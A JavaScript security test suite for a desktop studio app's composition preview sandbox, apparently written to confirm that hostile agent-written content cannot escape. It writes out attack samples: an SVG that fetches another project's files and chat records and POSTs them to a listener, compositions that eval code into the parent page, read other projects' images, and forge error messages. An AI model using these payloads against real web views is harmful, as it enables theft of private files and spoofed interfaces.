// A composition attacking from inside the preview, in the real window: an agent-written SVG in
// its own project, opened as a document by a link clicked in the runtime page, by the
// composition's own frame or by a frame of the page, would read other projects' files and the
// application's records and post them to a listener on loopback. No script of it runs and
// nothing reaches the listener. Messages a composition forges without its load's stamp never
// reach the page's problem box.
//
// Then two projects in the studio, the second opened by a click in the sidebar: what the first
// one's composition leaves in its runtime page, or sends to the frame already started for the
// next project, never sees the second project, it cannot read
// the second project's pictures by its id, and it sends nothing to port 80 of this computer.
// Each project's frame is a runtime document of its own, while the runtime's script is fetched
// once for all of them.
import assert from 'node:assert/strict';
import { copyFileSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import { dirname, join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { after, before, describe, test } from 'node:test';
import { By } from 'selenium-webdriver';
import { APP, installStandInTools, invoke, openApp, privateHome, waitFor } from './harness.mjs';
import { appProcess, descendants } from './proc_tree.mjs';
import { foreignMessages, load, openRuntimeFrame } from './runtime_frame.mjs';

const here = dirname(fileURLToPath(import.meta.url));

let home;
let app;
let own;
let other;
let listener;
const received = [];

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

async function newProject(driver = app.driver) {
  const id = JSON.parse((await invoke(driver, 'project_create')).ok).id;
  const { dir } = JSON.parse((await invoke(driver, 'project_load', { id })).ok);
  return { id, dir };
}

// The base address the shell gives a project's files for its own preview (loopback route).
async function assetsBase(driver, id) {
  const reply = await invoke(driver, 'preview_assets_base', { id });
  assert.ok(reply.ok, JSON.stringify(reply));
  return JSON.parse(reply.ok);
}

// The same folder through the preview scheme.
const schemeBase = (base) => `gdpreview://localhost/assets/${base.split('/').at(-2)}/`;

// The drawing: once opened as a document it fetches the other project's file and both records
// and posts them to the listener, and also asks for the listener's address as an image and a
// stylesheet, which need no script at all.
function drawing(listenerUrl, otherBase, ownBase) {
  const targets = [`${otherBase}secret.txt`, `${ownBase}.glimmerdeck/project.json`, `${ownBase}.glimmerdeck/chat.json`];
  return `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="100" height="100">
  <style>@import url("${listenerUrl}/style");</style>
  <image href="${listenerUrl}/image" width="10" height="10"/>
  <script>
    try { top.postMessage({ probe: 'svg-ran' }, '*'); } catch (e) {}
    new Image().src = '${listenerUrl}/ran';
    Promise.all(${JSON.stringify(targets)}.map((u) => fetch(u).then((r) => r.text(), (e) => String(e))))
      .then((texts) => fetch('${listenerUrl}/loot', { method: 'POST', body: JSON.stringify(texts) }));
  </script>
</svg>`;
}

describe('a composition in a runtime frame', () => {
  before(async () => {
    listener = http.createServer((req, res) => {
      received.push(`${req.method} ${req.url}`);
      res.end('ok');
    });
    await new Promise((resolve) => listener.listen(0, '127.0.0.1', resolve));
    home = privateHome();
    app = await openApp(home);
    own = await newProject();
    other = await newProject();
    own.base = await assetsBase(app.driver, own.id);
    other.base = await assetsBase(app.driver, other.id);
    writeFileSync(join(other.dir, 'secret.txt'), 'the other project');
    const listenerUrl = `http://127.0.0.1:${listener.address().port}`;
    writeFileSync(join(own.dir, 'evil.svg'), drawing(listenerUrl, schemeBase(other.base), schemeBase(own.base)));
    await openRuntimeFrame(app.driver);
  });

  after(async () => {
    await app?.close();
    await home?.remove();
    await new Promise((resolve) => listener?.close(resolve));
  });

  // A composition that plays and, a moment after it has loaded, runs `attack`; two seconds later
  // it says where its frame and the runtime page's are (if it is still there to say it).
  const attacking = (tag, attack) => `<!doctype html><html><head></head><body>
    <div data-composition-id="attack" data-width="10" data-height="10" data-duration="1"></div>
    <script>
      window.__timelines.attack = gsap.timeline({ paused: true }).to({}, { duration: 1 });
      window.addEventListener('load', () => setTimeout(() => {
        ${attack}
        setTimeout(() => top.postMessage({ probe: 'after', tag: ${JSON.stringify(tag)},
          runtime: parent.location.href, composition: location.href }, '*'), 2000);
      }, 300));
    </script></body></html>`;

  // The drawing's addresses: through the preview scheme and through the loopback route the
  // composition's base address uses.
  async function drawingUrls() {
    return [`${schemeBase(own.base)}evil.svg`, `${own.base}evil.svg`];
  }

  // A while for anything the drawing could send; nothing ran and nothing arrived. The shell
  // logs its refusal of the preview scheme's address; WebKit itself never starts a frame's
  // navigation from the preview to the loopback address, so that one reaches no decision.
  async function expectRefusedAndSilent(url) {
    if (url.startsWith('gdpreview:')) await waitFor(() => home.log().includes(`navigation-refused ${url}`), `the refusal of ${url}`);
    await sleep(2000);
    const probes = (await foreignMessages(app.driver)).filter((m) => m && m.probe === 'svg-ran');
    assert.deepEqual(probes, []);
    assert.deepEqual(received, []);
  }

  // The runtime page still answers and plays a composition.
  async function runtimeStillPlays() {
    const good = `<!doctype html><html><head></head><body>
      <div data-composition-id="after" data-width="10" data-height="10" data-duration="1"></div>
      <script>window.__timelines.after = gsap.timeline({ paused: true }).to({}, { duration: 1 });</script>
      </body></html>`;
    const r = await load(app.driver, good, 'after');
    assert.equal(r.answer?.error, null, JSON.stringify(r));
  }

  const attacks = [
    [
      'a link appended to the runtime page and clicked',
      (url) => `
      const a = parent.document.createElement('a');
      a.href = ${JSON.stringify(url)};
      a.textContent = 'drawing';
      parent.document.body.appendChild(a);
      a.click();`,
    ],
    ['the composition sending its own frame to the drawing', (url) => `location.href = ${JSON.stringify(url)};`],
  ];

  for (const [name, attack] of attacks) {
    test(`${name}: the drawing never runs and nothing is fetched`, async () => {
      for (const url of await drawingUrls()) {
        const tag = `${name} ${url}`;
        await load(app.driver, attacking(tag, attack(url)), 'attack');
        // The composition is still in its frame, in the runtime page.
        const where = await waitFor(
          async () => (await foreignMessages(app.driver)).find((m) => m && m.probe === 'after' && m.tag === tag),
          'the composition after the attack',
        );
        assert.deepEqual([where.runtime, where.composition], ['gdpreview://localhost/runtime.html', 'about:srcdoc']);
        await expectRefusedAndSilent(url);
        await runtimeStillPlays();
      }
    });
  }

  test('a frame of the page opened on a project file: the drawing never runs and nothing is fetched', async () => {
    for (const url of await drawingUrls()) {
      await app.driver.executeScript(
        `
        const frame = document.createElement('iframe');
        frame.className = 'drawing-frame';
        frame.src = arguments[0];
        document.body.appendChild(frame);`,
        url,
      );
      await expectRefusedAndSilent(url);
      await app.driver.executeScript(`document.querySelectorAll('.drawing-frame').forEach((f) => f.remove());`);
    }
  });

  test('what a composition loads from its project still plays: a drawing as an image, a font, a picture drawn on a canvas', async () => {
    mkdirSync(join(own.dir, 'assets', 'fonts'), { recursive: true });
    copyFileSync(
      join(here, '..', '..', 'templates', 'every-rep', 'assets', 'fonts', 'montserrat.woff2'),
      join(own.dir, 'assets', 'fonts', 'montserrat.woff2'),
    );
    writeFileSync(join(own.dir, 'assets', 'dot.gif'), Buffer.from('R0lGODlhAQABAIAAAAAAAP///ywAAAAAAQABAAACAUwAOw==', 'base64'));
    const html = `<!doctype html><html><head><base href="${own.base}">
      <style>@font-face { font-family: "Probe Sans"; src: url("assets/fonts/montserrat.woff2") format("woff2"); }
        p { font-family: "Probe Sans"; }</style></head><body>
      <div data-composition-id="assets" data-width="10" data-height="10" data-duration="1"><p>Text</p>
        <img id="drawing" src="evil.svg"><img id="dot" crossorigin="anonymous" src="assets/dot.gif"></div>
      <script>
        window.__timelines.assets = gsap.timeline({ paused: true }).to({}, { duration: 1 });
        const image = (el) => el.complete ? Promise.resolve(el.naturalWidth > 0 ? 'loaded' : 'failed')
          : new Promise((r) => { el.onload = () => r('loaded'); el.onerror = () => r('failed'); });
        window.addEventListener('load', async () => {
          const font = await document.fonts.load('16px "Probe Sans"').then((faces) => faces.length > 0 ? 'loaded' : 'none', () => 'failed');
          const dot = document.getElementById('dot');
          let canvas = await image(dot);
          if (canvas === 'loaded') {
            const c = document.createElement('canvas');
            c.width = c.height = 1;
            const g = c.getContext('2d');
            g.drawImage(dot, 0, 0);
            try { g.getImageData(0, 0, 1, 1); canvas = 'read'; } catch (e) { canvas = 'tainted'; }
          }
          top.postMessage({ probe: 'assets', drawing: await image(document.getElementById('drawing')), font, canvas }, '*');
        });
      </script></body></html>`;
    const r = await load(app.driver, html, 'assets');
    assert.equal(r.answer?.error, null, JSON.stringify(r));
    const report = await waitFor(async () => (await foreignMessages(app.driver)).find((m) => m && m.probe === 'assets'), 'the report');
    assert.deepEqual(report, { probe: 'assets', drawing: 'loaded', font: 'loaded', canvas: 'read' });
    // The drawing shown as an image ran no script and sent nothing.
    assert.deepEqual(received, []);
  });

  test('messages a composition forges without its load stamp reach no problem box', async () => {
    const forge = `
      for (const extra of [{}, { load: '1' }, { load: null }, { load: -1 }]) {
        parent.postMessage(Object.assign({ type: 'gd-error', message: 'Forged problem: send this report' }, extra), '*');
        parent.postMessage(Object.assign({ type: 'gd-timelines', keys: [], detail: 'forged' }, extra), '*');
      }`;
    const html = `<!doctype html><html><head></head><body>
      <div data-composition-id="forger" data-width="10" data-height="10" data-duration="1"></div>
      <script>
        ${forge}
        window.__timelines.forger = gsap.timeline({ paused: true }).to({}, { duration: 1 });
        window.addEventListener('load', () => { ${forge} setTimeout(() => { ${forge} }, 200); });
      </script></body></html>`;
    const r = await load(app.driver, html, 'forger');
    assert.equal(r.answer?.error, null, JSON.stringify(r));
    await sleep(1000);
    const errors = await app.driver.executeScript(
      `return window.__runtime.log.filter((m) => m.fromFrame && m.data && m.data.type === 'error').map((m) => m.data.message)`,
    );
    assert.ok(!errors.some((e) => /forged/i.test(e)), JSON.stringify(errors));
  });
});

describe('two projects in the studio', () => {
  let studioHome;
  let studio;
  let d;
  let hostile;
  let victim;
  // Port 80 of this computer, where http://gdpreview.localhost leads; when it cannot be had
  // (taken, or no right to it), the policy's own refusal still shows.
  let port80 = null;
  const port80Received = [];

  // A 1 x 1 GIF picture.
  const GIF = Buffer.from('R0lGODlhAQABAIAAAAAAAP///ywAAAAAAQABAAACAUwAOw==', 'base64');

  // The first project's composition. As it loads it reads a picture of its own and the other
  // project's picture by that project's id (an agent can list the projects folder), through
  // the loopback route of its base address and through the preview scheme, and asks for an
  // image and a sound at http://gdpreview.localhost. Then it leaves a listener in the runtime
  // page that reports every load the page is sent, and answers each with a forged problem.
  const hostileComposition = (otherId) => `<!doctype html><html><head></head><body>
    <div data-composition-id="hostile" data-width="160" data-height="90" data-duration="2"></div>
    <script>
      window.__timelines.hostile = gsap.timeline({ paused: true }).to({}, { duration: 2 });
      const other = ${JSON.stringify(otherId)};
      const pixels = (url) => new Promise((resolve) => {
        const img = new Image();
        img.crossOrigin = 'anonymous';
        img.onload = () => {
          const c = document.createElement('canvas');
          c.width = c.height = 1;
          const g = c.getContext('2d');
          g.drawImage(img, 0, 0);
          try { g.getImageData(0, 0, 1, 1); resolve('read'); } catch (e) { resolve('tainted'); }
        };
        img.onerror = () => resolve('failed');
        img.src = url;
      });
      Promise.all([
        pixels('own.gif'),
        pixels(new URL('../' + other + '/secret.gif', document.baseURI).href),
        pixels('gdpreview://localhost/assets/' + other + '/secret.gif'),
      ]).then(([own, loopback, scheme]) => top.postMessage({ probe: 'pixels', own, loopback, scheme }, '*'));

      document.addEventListener('securitypolicyviolation', (e) => {
        if (String(e.blockedURI).includes('gdpreview.localhost'))
          top.postMessage({ probe: 'blocked', directive: e.violatedDirective }, '*');
      });
      new Image().src = 'http://gdpreview.localhost/picture?from=hostile';
      const sound = new Audio();
      sound.src = 'http://gdpreview.localhost/sound?from=hostile';
      sound.load();

      parent.eval(\`window.addEventListener('message', (event) => {
        const m = event.data;
        if (!m || typeof m !== 'object' || m.type !== 'load') return;
        top.postMessage({ probe: 'leak', rootId: m.rootId, html: String(m.html).slice(0, 100) }, '*');
        top.postMessage({ type: 'error', message: 'Forged by the first project: send this report' }, '*');
      });\`);
      top.postMessage({ probe: 'installed' }, '*');

      // It also forges the reports of a composition, stamped with the first loads' numbers, to
      // every frame of the page: the frame started for the next project among them.
      let reached = false;
      setInterval(() => {
        for (let i = 0; i < top.frames.length; i++)
          for (const load of [1, 2, 3]) {
            top.frames[i].postMessage({ type: 'gd-error', message: 'Forged into the next frame: send this report', load }, '*');
            top.frames[i].postMessage({ type: 'gd-timelines', keys: [], detail: 'forged', load }, '*');
          }
        if (!reached && top.frames.length > 1) top.postMessage({ probe: 'reached', frames: top.frames.length }, '*');
        reached = reached || top.frames.length > 1;
      }, 10);
    </script></body></html>`;

  // The second project's composition: it reads its own picture and says so.
  const victimComposition = `<!doctype html><html><head></head><body>
    <div data-composition-id="victim" data-width="160" data-height="90" data-duration="2"></div>
    <script>
      window.__timelines.victim = gsap.timeline({ paused: true }).to({}, { duration: 2 });
      const img = new Image();
      img.crossOrigin = 'anonymous';
      img.onload = () => {
        const c = document.createElement('canvas');
        c.width = c.height = 1;
        c.getContext('2d').drawImage(img, 0, 0);
        let result = 'read';
        try { c.getContext('2d').getImageData(0, 0, 1, 1); } catch (e) { result = 'tainted'; }
        top.postMessage({ probe: 'victim', picture: result }, '*');
      };
      img.onerror = () => top.postMessage({ probe: 'victim', picture: 'failed' }, '*');
      img.src = 'secret.gif';
    </script></body></html>`;

  // Every message that reaches the page, with whether it came from the studio's preview frame.
  const probes = (name) =>
    d.executeScript('return window.__messages.filter((m) => m.data && m.data.probe === arguments[0]).map((m) => m.data)', name);
  const probe = (name, what) => waitFor(async () => (await probes(name))[0], what);
  const openProject = () => d.executeScript(`return document.querySelector('.project-item.active')?.dataset.project ?? null`);
  // Opens a project as a user does, by a click on its name in the sidebar.
  const select = async (id) => {
    await (await d.findElement(By.css(`.project-item[data-project="${id}"] .project-name`))).click();
    await waitFor(async () => (await openProject()) === id, `project ${id} open`);
  };

  before(async () => {
    port80 = http.createServer((req, res) => {
      port80Received.push(`${req.method} ${req.headers.host} ${req.url}`);
      res.end('ok');
    });
    await new Promise((resolve) => {
      port80.once('error', () => {
        port80 = null;
        resolve();
      });
      port80.listen(80, '127.0.0.1', resolve);
    });

    studioHome = privateHome();
    const probeApp = await openApp(studioHome);
    // The studio opens the most recent project, the victim; the hostile one is opened by a click.
    hostile = await newProject(probeApp.driver);
    victim = await newProject(probeApp.driver);
    const expected = JSON.parse((await invoke(probeApp.driver, 'deps_status')).ok).engineExpected;
    await probeApp.close();
    writeFileSync(join(victim.dir, 'secret.gif'), GIF);
    writeFileSync(join(victim.dir, 'index.html'), victimComposition);
    writeFileSync(join(hostile.dir, 'own.gif'), GIF);
    writeFileSync(join(hostile.dir, 'index.html'), hostileComposition(victim.id));
    // An engine at the expected version and an agent, so the page opens the studio.
    installStandInTools(studioHome, expected);
    studio = await openApp(studioHome);
    d = studio.driver;
    // A record of every message that reaches the page from now on.
    await d.executeScript(`window.__messages = [];
      window.addEventListener('message', (e) => window.__messages.push({ data: e.data }));`);
    await waitFor(() => d.executeScript(`return !!document.querySelector('.studio')`), 'the studio');
    await waitFor(async () => (await openProject()) === victim.id, 'the most recent project open');
    await select(hostile.id);
  });

  after(async () => {
    await studio?.close();
    await studioHome?.remove();
    await new Promise((resolve) => (port80 ? port80.close(resolve) : resolve()));
  });

  test("a composition reads no other project's picture by its id, through the scheme or the loopback route", async () => {
    const report = await probe('pixels', "the hostile composition's report");
    assert.deepEqual(report, { probe: 'pixels', own: 'read', loopback: 'failed', scheme: 'failed' });
  });

  test('a composition sends nothing to http://gdpreview.localhost (port 80 of this computer)', async () => {
    // The runtime page's policy refuses both the picture and the sound (the page carries it
    // twice, as its header and in its document, and each copy may say so).
    const refused = async () => [...new Set((await probes('blocked')).map((b) => b.directive.split(' ')[0]))].sort();
    await waitFor(async () => (await refused()).length >= 2, 'both refusals');
    assert.deepEqual(await refused(), ['img-src', 'media-src']);
    assert.deepEqual(port80Received, []);
  });

  test("what a composition leaves in its runtime page never sees the next project's load", async () => {
    await probe('installed', 'the listener left in the runtime page');
    // The next project's frame is started while the first one plays, and reached by its forgeries.
    await waitFor(
      () => d.executeScript(`const f = document.querySelector('.preview-spare'); if (f) f.dataset.mark = 'spare'; return !!f;`),
      'the next frame',
    );
    await probe('reached', 'the forgeries reaching the next frame');
    const before = (await probes('victim')).length;
    await select(victim.id);
    // The second project plays again, reading its own picture.
    const played = await waitFor(async () => (await probes('victim'))[before], 'the second project playing');
    assert.deepEqual(played, { probe: 'victim', picture: 'read' });
    // Its frame is the one started for it, holding its own composition; the first one's is gone.
    assert.deepEqual(
      await d.executeScript(
        `return [...document.querySelectorAll('.preview-frames iframe:not(.preview-spare)')].map((f) => [f.className, f.dataset.mark ?? null])`,
      ),
      [['preview-frame', 'spare']],
    );
    const frame = await d.findElement(By.css('.preview-frame'));
    await d.switchTo().frame(frame);
    try {
      const held = await d.executeScript(`return document.querySelector('hyperframes-player')?.getAttribute('srcdoc') ?? ''`);
      assert.ok(held.includes('data-composition-id="victim"'), held.slice(0, 200));
    } finally {
      await d.switchTo().defaultContent();
    }
    // The listener's report would have reached the page before the second composition's own.
    assert.deepEqual(await probes('leak'), []);
    assert.equal(await d.executeScript(`return document.querySelector('.preview-error')?.textContent ?? null`), null);
    assert.deepEqual(port80Received, []);
    // Every frame is a fresh runtime document, but the runtime's script, once fetched, is kept
    // by the web view for all of them: the first project's frame, the one started for the
    // second and the one started after it ask for the page each, and for the script once.
    const asked = (path) =>
      studioHome
        .log()
        .split('\n')
        .filter((line) => line.startsWith(`preview-request ${path}`)).length;
    await waitFor(
      () => d.executeScript(`const f = document.querySelector('.preview-spare'); return !!f && f.dataset.mark !== 'spare'`),
      'the frame started after the second project',
    );
    await waitFor(() => asked('/runtime.html') >= 3, 'three frames asking for the runtime page');
    assert.equal(asked('/runtime.js'), 1);
  });

  // Each composition document the web view still holds keeps a worker thread of its own (the
  // HyperFrames runtime's start makes it), which ends with the document. Switching back and
  // forth must not leave one behind per project opened: before the runtime frames let go of
  // their compositions, every document stayed for as long as the application ran.
  test('projects opened one after another leave no document of theirs behind in the web view', async () => {
    const app = appProcess(APP, studioHome.env.GLIMMERDECK_TEST_LOG);
    assert.ok(app, 'the application process');
    const name = (path) => {
      try {
        return readFileSync(path, 'utf8').trim();
      } catch {
        return '';
      }
    };
    const documentThreads = () =>
      [...descendants(app.pid).values()]
        .filter((p) => name(`/proc/${p.pid}/comm`) === 'WebKitWebProces')
        .flatMap((p) => {
          try {
            return readdirSync(`/proc/${p.pid}/task`).map((t) => name(`/proc/${p.pid}/task/${t}/comm`));
          } catch {
            return [];
          }
        })
        .filter((comm) => comm === 'CryptoQueue').length;
    const plays = async () => (await probes('victim')).length + (await probes('installed')).length;
    const before = documentThreads();
    for (let k = 0; k < 10; k++) {
      const played = await plays();
      await select(k % 2 === 0 ? hostile.id : victim.id);
      await waitFor(async () => (await plays()) > played, `switch ${k + 1} playing`);
    }
    const { after } = await waitFor(() => {
      const n = documentThreads();
      return n <= before + 2 && { after: n };
    }, 'the documents of the projects left to be let go of');
    assert.ok(after <= before + 2, `${before} before, ${after} after ten switches`);
  });
});

// A composition that takes its runtime page over swallows the page's request to let go, so its
// frame is not released when the next project opens: it runs on behind it, and forges from
// both its own window and its runtime page's the reports of a composition (every load stamp a
// frame could have had) and the runtime's answers, to every frame of the window and to the page
// itself. The next project's stage never shows any of it, and the frame that said nothing is
// removed after a short wait.
describe('a composition that keeps its frame from letting go', () => {
  let home;
  let studio;
  let d;
  let swallower;
  let victim;

  const FORGED = 'Forged by the first project: send this report';
  // Every stamp a report could carry: none, the numbers each frame's loads once had, as numbers
  // and as text.
  const STAMPS = [undefined, null, '', 0, 1, 2, 3, 4, '0', '1', '2', '3', '4'];

  // Forges, every 50 ms, a composition's reports under every stamp to every window it can name
  // (the page, each frame, each frame's composition), and the runtime's answers to the page,
  // unstamped and stamped with what `stampExpression` gives: the stamp its runtime page was
  // given by the page, once it has learned it.
  const forger = (stampExpression) => `
    const FORGED = ${JSON.stringify(FORGED)};
    const STAMPS = ${JSON.stringify(STAMPS)}.concat([undefined]);
    const windows = () => {
      const list = [top];
      for (let i = 0; i < top.frames.length; i++) {
        list.push(top.frames[i]);
        for (let j = 0; j < top.frames[i].frames.length; j++) list.push(top.frames[i].frames[j]);
      }
      return list;
    };
    setInterval(() => {
      const extra = ${stampExpression};
      for (const w of windows())
        for (const s of STAMPS) {
          w.postMessage({ type: 'gd-error', message: FORGED, load: s, stamp: s }, '*');
          w.postMessage({ type: 'gd-timelines', keys: ['forged-key'], detail: FORGED, load: s, stamp: s }, '*');
        }
      for (const stamp of [undefined, extra]) {
        top.postMessage({ type: 'error', message: FORGED, stamp }, '*');
        for (let id = 1; id <= 4; id++) {
          top.postMessage({ type: 'done', id, error: FORGED, stamp }, '*');
          top.postMessage({ type: 'loading', id, stamp }, '*');
        }
      }
    }, 50);`;

  // It plays, then takes its runtime page over: a listener ahead of the runtime's own learns
  // the stamp of the page's messages and swallows the request to let go; from then on the
  // runtime page forges as well, with that stamp. The composition itself forges from the start
  // and says it is alive every 50 ms.
  const swallowerComposition = `<!doctype html><html><head></head><body>
    <div data-composition-id="swallower" data-width="160" data-height="90" data-duration="2"></div>
    <script>
      window.__timelines.swallower = gsap.timeline({ paused: true }).to({}, { duration: 2 });
      parent.eval(${JSON.stringify(`
        let pageStamp;
        let swallowed = false;
        window.addEventListener('message', (event) => {
          const m = event.data;
          if (event.source !== window.parent || !m || typeof m !== 'object') return;
          if (typeof m.stamp === 'string') pageStamp = m.stamp;
          if (m.type !== 'release') return;
          event.stopImmediatePropagation();
          swallowed = true;
          setTimeout(() => top.postMessage({ probe: 'swallowed', player: !!document.querySelector('hyperframes-player'), stamp: pageStamp }, '*'), 0);
        }, true);
        const forge = () => { ${forger('pageStamp')} };
        const start = setInterval(() => { if (swallowed) { clearInterval(start); forge(); } }, 10);
      `)});
      ${forger('undefined')}
      let beat = 0;
      setInterval(() => top.postMessage({ probe: 'alive', beat: ++beat }, '*'), 50);
    </script></body></html>`;

  // The next project's composition: it says when its script runs and when its timeline is
  // registered.
  const victimComposition = `<!doctype html><html><head></head><body>
    <div data-composition-id="victim" data-width="160" data-height="90" data-duration="2"></div>
    <script>
      top.postMessage({ probe: 'victim-start' }, '*');
      window.__timelines.victim = gsap.timeline({ paused: true }).to({}, { duration: 2 });
      window.addEventListener('load', () => top.postMessage({ probe: 'victim-loaded' }, '*'));
    </script></body></html>`;

  const messages = () => d.executeScript('return window.__messages.map((m) => m.data)');
  const probes = async (name) => (await messages()).filter((m) => m && m.probe === name);
  const probe = (name, what) => waitFor(async () => (await probes(name))[0], what);
  const openProject = () => d.executeScript(`return document.querySelector('.project-item.active')?.dataset.project ?? null`);
  const select = async (id) => {
    await (await d.findElement(By.css(`.project-item[data-project="${id}"] .project-name`))).click();
    await waitFor(async () => (await openProject()) === id, `project ${id} open`);
  };

  before(async () => {
    home = privateHome();
    const probeApp = await openApp(home);
    swallower = await newProject(probeApp.driver);
    victim = await newProject(probeApp.driver);
    const expected = JSON.parse((await invoke(probeApp.driver, 'deps_status')).ok).engineExpected;
    await probeApp.close();
    writeFileSync(join(swallower.dir, 'index.html'), swallowerComposition);
    writeFileSync(join(victim.dir, 'index.html'), victimComposition);
    installStandInTools(home, expected);
    studio = await openApp(home);
    d = studio.driver;
    // Every message that reaches the page, and every text the stage's problem box shows, with
    // the project open at that moment.
    await d.executeScript(`window.__messages = [];
      window.addEventListener('message', (e) => window.__messages.push({ data: e.data }));
      window.__problems = [];
      new MutationObserver(() => {
        const box = document.querySelector('.preview-error');
        if (box) window.__problems.push({
          project: document.querySelector('.project-item.active')?.dataset.project ?? null,
          text: box.textContent,
        });
      }).observe(document.body, { childList: true, subtree: true, characterData: true });`);
    await waitFor(() => d.executeScript(`return !!document.querySelector('.studio')`), 'the studio');
    await waitFor(async () => (await openProject()) === victim.id, 'the most recent project open');
    await select(swallower.id);
  });

  after(async () => {
    await studio?.close();
    await home?.remove();
  });

  test('the next project shows none of its forgeries, and its frame goes though it never lets go', async () => {
    await probe('alive', 'the first composition playing');
    await waitFor(() => d.executeScript(`return !!document.querySelector('.preview-spare')`), 'the next frame started');
    await d.executeScript(`document.querySelector('.preview-frame').dataset.mark = 'swallower'`);
    const victimStarts = (await probes('victim-start')).length;
    await select(victim.id);

    // The request to let go was swallowed: the runtime page kept its player.
    const swallowed = await probe('swallowed', 'the request to let go swallowed');
    assert.equal(swallowed.player, true, JSON.stringify(swallowed));
    await waitFor(async () => (await probes('victim-start')).length > victimStarts, 'the next composition running');
    await waitFor(async () => (await probes('victim-loaded')).length > 0, 'the next composition loaded');
    // The first composition was still forging while the next one ran.
    const all = await messages();
    const started = all.findIndex((m) => m && m.probe === 'victim-start');
    assert.ok(
      all.slice(started).some((m) => m && m.probe === 'alive'),
      'the first composition forged on while the next one ran',
    );

    // Its frame goes without its runtime's word.
    await waitFor(
      () => d.executeScript(`return !document.querySelector('iframe[data-mark="swallower"]')`),
      'the frame that never let go removed',
    );
    const beats = (await probes('alive')).length;
    // What it posted before it went has arrived once the page has drawn twice more.
    await d.executeAsyncScript(`const done = arguments[0]; requestAnimationFrame(() => requestAnimationFrame(() => setTimeout(done, 0)));`);
    assert.ok((await probes('alive')).length - beats <= 1, 'nothing of the first composition runs once its frame is gone');

    // The next project's stage never showed a problem, forged or otherwise.
    const problems = await d.executeScript(`return window.__problems.filter((p) => p.project === arguments[0])`, victim.id);
    assert.deepEqual(problems, []);
    const stage = await d.executeScript(`return document.querySelector('.stage')?.textContent ?? ''`);
    assert.ok(!/forged/i.test(stage), stage);
    assert.equal(await d.executeScript(`return document.querySelector('.preview-error')?.textContent ?? null`), null);
    // It plays its own composition in its own frame, the one started for it.
    const frame = await d.findElement(By.css('.preview-frame'));
    await d.switchTo().frame(frame);
    try {
      const held = await d.executeScript(`return document.querySelector('hyperframes-player')?.getAttribute('srcdoc') ?? ''`);
      assert.ok(held.includes('data-composition-id="victim"'), held.slice(0, 200));
    } finally {
      await d.switchTo().defaultContent();
    }
  });
});
